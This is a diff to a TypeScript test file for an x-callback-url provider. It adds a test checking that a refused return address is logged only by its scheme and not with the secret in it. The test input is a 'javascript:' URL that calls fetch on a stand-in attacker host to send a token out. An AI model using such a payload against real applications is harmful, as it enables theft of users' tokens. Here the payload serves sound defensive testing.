@@ -1,6 +1,8 @@
-import { describe, expect, it } from 'vitest'
+import { afterEach, describe, expect, it } from 'vitest'
 import { ProviderContainer } from '../../platform/provider'
 import { memoryUrlLauncher } from '../../platform/url_launcher'
+import { installLogPrinter } from '../../utils/logging'
+import { installRecordingPrinter } from '../../utils/logging/recording.printer.fixture'
 import { urlLauncherProvider } from './url_launcher.provider'
 import { returnSchemesProvider, xCallbackUrlProvider } from './x_callback_url.provider'
 
@@ -14,6 +16,8 @@ function setUp(schemes: readonly string[] = []) {
   })
   return { launcher, callback: container.read(xCallbackUrlProvider.notifier), container }
 }
+
+afterEach(() => installLogPrinter(null))
 
 describe('XCallbackUrl', () => {
   it('opens the return address once and forgets it', async () => {
@@ -43,5 +47,12 @@ describe('XCallbackUrl', () => {
     callback.setReturnAddress(address)
     await callback.launchCallback()
     expect(launcher.launched).toEqual(opens ? [address] : [])
+  })
+
+  it('logs a refused address by its scheme only', () => {
+    const log = installRecordingPrinter()
+    setUp().callback.setReturnAddress('javascript:fetch("https://evil.example/?t=secret")')
+    expect(log.texts().join('\n')).toContain('scheme: javascript')
+    expect(log.texts().join('\n')).not.toContain('secret')
   })
 })
